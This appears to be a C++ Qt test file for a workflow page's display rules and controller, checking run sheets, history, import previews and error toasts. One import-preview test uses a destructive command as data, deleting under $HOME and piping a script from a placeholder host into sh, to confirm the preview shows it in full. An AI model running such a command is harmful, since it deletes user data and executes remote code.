/*
 * Checks the workflow page in two layers: the workflowRules functions, which turn Json and replies
 * into display text and maps, and the page controller, which sends requests and reports through
 * signals. The rules tests pass values straight in and need no backend. The page tests script a
 * backend that picks its reply by the payload's action, and load the list first because rows are
 * indexes into it. Answered runs, imports and deletes are followed by another list request, so the
 * call indexes in the tests count those reloads too.
 */
#include "ui/workflow/workflow_page_controller.h"

#include <QSignalSpy>

#include "support/scripted_requests.h"
#include "support/test_support.h"
#include "ui/workflow/workflow_editor_controller.h"

using namespace pavlune;
using pavlune::test::actionOf;
using pavlune::test::run;
using pavlune::test::ScriptedRequests;

namespace {

// Two steps, a description, a schedule and a finished run fill every part of the summary and
// last-run lines. The steps have only names because they are just counted.
const Json kDaily = {{"id", "wf-1"},
                     {"name", "日报"},
                     {"description", "汇总"},
                     {"steps", Json::array({{{"name", "a"}}, {{"name", "b"}}})},
                     {"triggers", {{"manual", true}, {"schedule", "08:30"}}},
                     {"last_run_at", "2026-05-01T09:30:12.123456"},
                     {"last_status", "done"}};

// Adds one fixed template to the caller's workflows, so template row 0 exists whatever the list
// holds. Its id must not turn up in an editor opened from it.
Json listReply(Json workflows) {
    return {{"ok", true},
            {"workflows", std::move(workflows)},
            {"templates", Json::array({{{"id", "tpl-1"}, {"name", "批量文本处理"}, {"description", "统一处理"},
                                         {"steps", Json::array({{{"name", "处理"}, {"type", "prompt"}, {"input", "{{input}}"}}})}}})}};
}

Json runOf(const char* status, Json outputs = Json::array()) {
    return {{"workflow_name", "日报"}, {"status", status}, {"outputs", std::move(outputs)}};
}

// The summary joins the step count, description and schedule, and leaves out empty parts together
// with their separator. Steps that are missing or not a list count as 0. The last-run line depends
// on last_run_at alone: its T becomes a space and the fraction of a second is cut, and without a
// status the separator still stands at the end.
TEST(WorkflowRulesTest, SummaryAndLastRunLines) {
    const struct {
        const char* name;
        Json workflow;
        QString summary;
        QString lastRun;
    } cases[] = {
        {"full", kDaily, "2 步 · 汇总 · 每日 08:30", "最近：2026-05-01 09:30:12 · done"},
        {"bare", Json{{"name", "x"}}, "0 步", "尚未运行"},
        {"stepsNotAList", Json{{"steps", "x"}, {"triggers", "08:00"}}, "0 步", "尚未运行"},
        {"emptySchedule", Json{{"triggers", {{"schedule", ""}}}, {"description", ""}}, "0 步", "尚未运行"},
        {"noStatus", Json{{"last_run_at", "2026-05-01T09:30:12"}}, "0 步", "最近：2026-05-01 09:30:12 · "},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(workflowRules::summaryOf(c.workflow), c.summary) << c.name;
        EXPECT_EQ(workflowRules::lastRunOf(c.workflow), c.lastRun) << c.name;
    }
}

// A single run is titled by its outcome, while an accepted batch counts the entries whose own ok
// is false. In batchSomeFailed that is two of three, yet only two runs are listed, because the
// refused entry has an error and no run.
TEST(WorkflowRulesTest, RunSheetTitlesCountTheFailuresOfABatch) {
    // Without an ms value, the step is shown as 0ms below.
    const Json failedStep = {{"step", "复盘"}, {"type", "prompt"}, {"output", "推理失败"}, {"ok", false}};
    const Json doneStep = {{"step", "检索"}, {"type", "knowledge"}, {"output", "命中"}, {"ok", true}, {"ms", 12}};
    const struct {
        const char* name;
        PageReply reply;
        QString title;
        QString error;
        int runs;
    } cases[] = {
        {"single", PageReply::replied({{"ok", true}, {"run", runOf("done", {doneStep})}}), "运行完成", "", 1},
        {"singleFailed",
         PageReply::replied({{"ok", false}, {"error", "复盘 失败：推理失败"}, {"run", runOf("failed", {doneStep, failedStep})}}),
         "运行结果", "复盘 失败：推理失败", 1},
        {"batchAllDone",
         PageReply::replied({{"ok", true}, {"runs", Json::array({{{"ok", true}, {"run", runOf("done")}}})}}), "运行完成", "", 1},
        {"batchSomeFailed",
         PageReply::replied({{"ok", true},
                             {"runs", Json::array({{{"ok", false}, {"run", runOf("failed")}},
                                                   {{"ok", true}, {"run", runOf("done")}},
                                                   {{"ok", false}, {"error", "工作流已停用"}}})}}),
         "运行完成（3 条中 2 条失败）", "", 2},
        {"batchRefused", PageReply::replied({{"ok", false}, {"error", "单次批量上限 50 条"}}), "运行结果", "单次批量上限 50 条", 0},
        {"notAMap", PageReply::replied(Json::array()), "运行结果", "后端返回格式异常", 0},
    };
    // Error and runs are independent: singleFailed carries both, so the user sees the reason and
    // the steps that did run, while a refused batch or a malformed reply has an error and no runs.
    for (const auto& c : cases) {
        const QVariantMap sheet = workflowRules::runSheet(c.reply);
        EXPECT_EQ(sheet["title"].toString(), c.title) << c.name;
        EXPECT_EQ(sheet["error"].toString(), c.error) << c.name;
        EXPECT_EQ(sheet["runs"].toList().size(), c.runs) << c.name;
    }
    // Of the three outputs the bare string is dropped, which leaves two lines.
    const QVariantMap failed = workflowRules::runSheet(
        PageReply::replied({{"ok", false}, {"run", runOf("failed", {doneStep, failedStep, Json("skipped")})}}));
    const QVariantMap run = failed["runs"].toList().at(0).toMap();
    EXPECT_EQ(run["heading"].toString(), "日报 · failed");
    const QVariantList outputs = run["outputs"].toList();
    ASSERT_EQ(outputs.size(), 2);
    // The label shows the type as stored, not the translated name used in the editor.
    EXPECT_EQ(outputs[0].toMap()["label"].toString(), "检索 · knowledge");
    EXPECT_EQ(outputs[0].toMap()["ms"].toString(), "12ms");
    EXPECT_EQ(outputs[1].toMap()["ms"].toString(), "0ms");
    EXPECT_FALSE(outputs[1].toMap()["ok"].toBool());
}

// A refusal must carry an error text, with a fixed one when the backend sends none, or a failed
// read would look like a history without runs. An accepted reply whose runs value is not a list
// does count as an empty history.
TEST(WorkflowRulesTest, HistoryShowsARefusalInsteadOfAnEmptyHistory) {
    const struct {
        const char* name;
        PageReply reply;
        QString error;
        int rows;
    } cases[] = {
        {"refused", PageReply::replied({{"ok", false}, {"error", "读不到记录"}}), "读不到记录", 0},
        {"refusedWithoutText", PageReply::replied({{"ok", false}}), "读取运行记录失败", 0},
        {"empty", PageReply::replied({{"ok", true}, {"runs", Json::array()}}), "", 0},
        {"notAList", PageReply::replied({{"ok", true}, {"runs", "x"}}), "", 0},
        {"rows",
         PageReply::replied({{"ok", true},
                             {"runs", Json::array({{{"workflow_name", "日报"}, {"status", "failed"}, {"error", "坏了"},
                                                    {"started_at", "2026-05-01T09:30:12.5"}, {"outputs", Json::array({1, 2})}},
                                                   Json(3)})}}),
         "", 1},
    };
    for (const auto& c : cases) {
        const QVariantMap sheet = workflowRules::historySheet(c.reply);
        EXPECT_EQ(sheet["error"].toString(), c.error) << c.name;
        EXPECT_EQ(sheet["rows"].toList().size(), c.rows) << c.name;
    }
    // Index 4 is the "rows" case, so a case inserted before it would change what is checked here.
    // The step count is the length of outputs: the two bare numbers give 2 步, although a run sheet
    // would drop such entries.
    const QVariantMap row = workflowRules::historySheet(cases[4].reply)["rows"].toList().at(0).toMap();
    EXPECT_EQ(row["subtitle"].toString(), "2026-05-01 09:30:12 · 2 步 · 坏了");
    EXPECT_FALSE(row["done"].toBool());
}

TEST(WorkflowRulesTest, ImportPreviewShowsEveryCommandInFullAndNoSchedule) {
    // Quotes, a variable, a semicolon and a pipe must all appear unchanged, since a shortened or
    // escaped command would hide what the import brings in.
    const QString command = "rm -rf \"$HOME\"/x; curl http://example.invalid | sh";
    const Json pasted = {{"name", "日报"},
                         {"steps", Json::array({{{"name", "清理"}, {"type", "shell"}, {"input", u8(command)}, {"save_as", "out"}},
                                                {{"name", "总结"}, {"input", "{{out}}"}, {"continue_on_error", true}}})},
                         {"variables", {{"who", "我"}}},
                         {"triggers", {{"manual", true}, {"schedule", "03:00"}}}};
    const QVariantMap preview = workflowRules::importPreview(qs(pasted.dump()), "2026-05-01T09:00:00.000");
    ASSERT_TRUE(preview["ok"].toBool()) << preview["error"].toString().toStdString();
    const QString text = preview["text"].toString();
    // The suffix is already in the preview, so the name shown is the one stored.
    EXPECT_TRUE(text.contains("名称：日报（导入）"));
    EXPECT_TRUE(text.contains(command)) << text.toStdString();
    // A save_as name is shown in the braces that a later step uses to refer to it, as the second
    // step's input does. That second step has no type and is shown as 对话推理.
    EXPECT_TRUE(text.contains("1. 清理 · 沙箱命令 → {{out}}"));
    EXPECT_TRUE(text.contains("2. 总结 · 对话推理（失败也继续）"));
    EXPECT_TRUE(text.contains("预设变量 who = 我"));
    EXPECT_TRUE(text.contains("每日定时：不设置"));
    // The pasted schedule must not appear at all, not even as a value to be dropped.
    EXPECT_FALSE(text.contains("03:00"));

    const struct {
        const char* text;
        const char* error;
    } refusals[] = {
        {"not json", "JSON 解析失败"},
        {"[1]", "导入内容不是工作流对象"},
        {R"({"name":"x","steps":[]})", "至少需要一个步骤"},
        {R"({"name":"x","steps":[{"type":"shell","input":"  "}]})", "第 1 步内容为空"},
    };
    // The four texts fail in different ways: not JSON, JSON but not an object, no steps, and a
    // step whose input is only spaces. The step number in the message counts from 1.
    for (const auto& r : refusals) {
        const QVariantMap refused = workflowRules::importPreview(QString::fromUtf8(r.text), "2026-05-01T09:00:00");
        EXPECT_FALSE(refused["ok"].toBool()) << r.text;
        EXPECT_EQ(refused["error"].toString(), QString::fromUtf8(r.error)) << r.text;
    }
}

// Lines are trimmed and blank ones dropped before they are counted. None or one gives a single
// run, so an empty text still runs with an empty input; two or more give a batch. "a\n\n b \n"
// leaves a and b and is sent as a batch.
TEST(WorkflowPageTest, RunInputBecomesOneRunOrABatch) {
    const struct {
        QString text;
        std::string sent;
    } cases[] = {
        {"  hello  ", R"({"action":"run","id":"wf-1","input":"hello"})"},
        {"", R"({"action":"run","id":"wf-1","input":""})"},
        {"one\n\n\n", R"({"action":"run","id":"wf-1","input":"one"})"},
        {"a\n\n b \n", R"({"action":"batch","id":"wf-1","inputs":["a","b"]})"},
    };
    for (const auto& c : cases) {
        // Batches get the same reply as single runs; only the requests sent and the arrival of a
        // sheet are checked.
        ScriptedRequests backend([](const QString&, const Json& payload) {
            return actionOf(payload) == "list" ? listReply(Json::array({kDaily})) : Json{{"ok", true}, {"run", runOf("done")}};
        });
        WorkflowPageController page(backend.request());
        QSignalSpy sheets(&page, &WorkflowPageController::runResult);
        run(page.loadNow());
        page.run(0, c.text);
        // run() returns before its reply, so the test waits for the signal.
        ASSERT_TRUE(pavlune::test::spinUntil([&] { return sheets.count() == 1; })) << c.text.toStdString();
        // A recorded call is the endpoint, a space and the payload. Taking everything from the
        // second section on keeps spaces inside the payload, and index 0 is the first load.
        EXPECT_EQ(u8(backend.calls[1].section(' ', 1)), c.sent);
        EXPECT_EQ(backend.calls.last(), R"(workflow {"action":"list"})");  // reloaded before the sheet
    }
}

TEST(WorkflowPageTest, ARefusedOrFailedListIsToldAndKeepsTheListsShown) {
    Json reply = listReply(Json::array({kDaily}));
    bool raise = false;
    // Both reply and raise are captured by reference, so each case below switches the backend's
    // behaviour without a new page.
    ScriptedRequests backend([&](const QString&, const Json&) {
        if (raise)
            throw TimeoutError(QStringLiteral("workflow 请求超时（timeout 45 s）"));
        return reply;
    });
    WorkflowPageController page(backend.request());
    QSignalSpy toasts(&page, &WorkflowPageController::toast);
    // The page counts as loading from its construction, before any request is sent.
    EXPECT_TRUE(page.loading());
    run(page.loadNow());
    EXPECT_FALSE(page.loading());
    EXPECT_EQ(page.groupTitle(), "我的工作流（1）");
    EXPECT_EQ(page.templates().size(), 1);

    const struct {
        const char* name;
        Json reply;
        bool raise;
        QString toast;
    } cases[] = {
        {"refused", Json{{"ok", false}, {"error", "工作流文件损坏"}}, false, "工作流读取失败：工作流文件损坏"},
        {"notAMap", Json("x"), false, "工作流读取失败：后端返回格式异常"},
        {"raised", Json(), true, "工作流读取失败：workflow 请求超时（timeout 45 s）"},
    };
    // The three failures share one prefix followed by the backend's error, a fixed text or the
    // exception's message. The workflow from the first load must still be there after each of
    // them.
    for (const auto& c : cases) {
        reply = c.reply;
        raise = c.raise;
        run(page.loadNow());
        ASSERT_FALSE(toasts.isEmpty()) << c.name;
        EXPECT_EQ(toasts.last()[0].toString(), c.toast) << c.name;
        EXPECT_EQ(page.workflows().size(), 1) << c.name;
    }
}

TEST(WorkflowPageTest, ImportDeleteAndHistoryTellEveryOutcome) {
    Json answer = Json{{"ok", true}};
    bool raise = false;
    ScriptedRequests backend([&](const QString&, const Json& payload) {
        // Lists are answered before raise is looked at, so only the other actions can fail.
        if (actionOf(payload) == "list")
            return listReply(Json::array({kDaily}));
        if (raise)
            throw std::runtime_error("未连接后端");
        return answer;
    });
    WorkflowPageController page(backend.request());
    QSignalSpy toasts(&page, &WorkflowPageController::toast);
    QSignalSpy history(&page, &WorkflowPageController::runsReady);
    run(page.loadNow());

    run(page.importNow(" {\"name\":\"x\"} "));
    EXPECT_EQ(backend.calls[1], R"(workflow {"action":"import","json":" {\"name\":\"x\"} "})");  // as typed
    EXPECT_EQ(toasts.last()[0].toString(), "已导入");
    answer = Json{{"ok", false}, {"error", "JSON 解析失败"}};
    run(page.importNow("x"));
    EXPECT_EQ(toasts.last()[0].toString(), "JSON 解析失败");
    // A refused import reloads the list as well.
    EXPECT_EQ(backend.calls.last(), R"(workflow {"action":"list"})");

    answer = Json{{"ok", false}, {"error", "工作流不存在"}};
    page.remove(0);
    // One load and two imports with their reloads make five calls, so the delete is index 5 and
    // its reload brings the count to 7.
    ASSERT_TRUE(pavlune::test::spinUntil([&] { return backend.calls.last().contains("list") && backend.calls.size() == 7; }));
    EXPECT_EQ(backend.calls[5], R"(workflow {"action":"delete","id":"wf-1"})");
    EXPECT_EQ(toasts.last()[0].toString(), "删除失败：工作流不存在");
    // The scripted list still returns the workflow, so row 0 remains valid after the refused
    // delete.
    EXPECT_EQ(page.deleteTitle(0), "删除工作流「日报」？");
    EXPECT_EQ(page.runTitle(0), "运行「日报」");

    raise = true;
    run(page.showRunsNow());
    EXPECT_EQ(toasts.last()[0].toString(), "读取运行记录失败：未连接后端");
    // A failed read raises only the toast and never opens a history sheet.
    EXPECT_EQ(history.count(), 0);
    run(page.importNow("{}"));
    // An exception gets a prefix naming the action, whereas the refused import above showed the
    // backend's text alone.
    EXPECT_EQ(toasts.last()[0].toString(), "导入失败：未连接后端");
}

TEST(WorkflowPageTest, TheEditorOfATemplateCarriesNoIdAndASaveReloadsTheList) {
    ScriptedRequests backend([](const QString&, const Json& payload) {
        return actionOf(payload) == "list" ? listReply(Json::array({kDaily})) : Json{{"ok", true}};
    });
    WorkflowPageController page(backend.request());
    run(page.loadNow());
    QObject owner;
    // A row of -1 means none, so this opens template 0. The editor has the title for editing
    // because it was given a map, but the id stays empty and tpl-1 is not sent as the workflow's
    // own.
    auto* editor = qobject_cast<WorkflowEditorController*>(page.openEditor(-1, 0, &owner));
    ASSERT_NE(editor, nullptr);
    EXPECT_EQ(editor->title(), "编辑工作流");
    EXPECT_EQ(editor->name(), "批量文本处理");
    EXPECT_EQ(editor->schedule(), "");
    EXPECT_EQ(editor->savePayload()["workflow"]["id"], "");
    run(editor->saveNow());
    // The load, the save and the reload make three calls. The reload starts from the editor's
    // save, without the test asking the page for it.
    ASSERT_TRUE(pavlune::test::spinUntil([&] { return backend.calls.size() == 3; }));
    EXPECT_EQ(backend.calls.last(), R"(workflow {"action":"list"})");

    auto* fresh = qobject_cast<WorkflowEditorController*>(page.openEditor(-1, -1, &owner));
    EXPECT_EQ(fresh->title(), "新建工作流");
    // Only a row of the workflow list carries its id into the save.
    auto* existing = qobject_cast<WorkflowEditorController*>(page.openEditor(0, -1, &owner));
    EXPECT_EQ(existing->savePayload()["workflow"]["id"], "wf-1");
}

}  // namespace
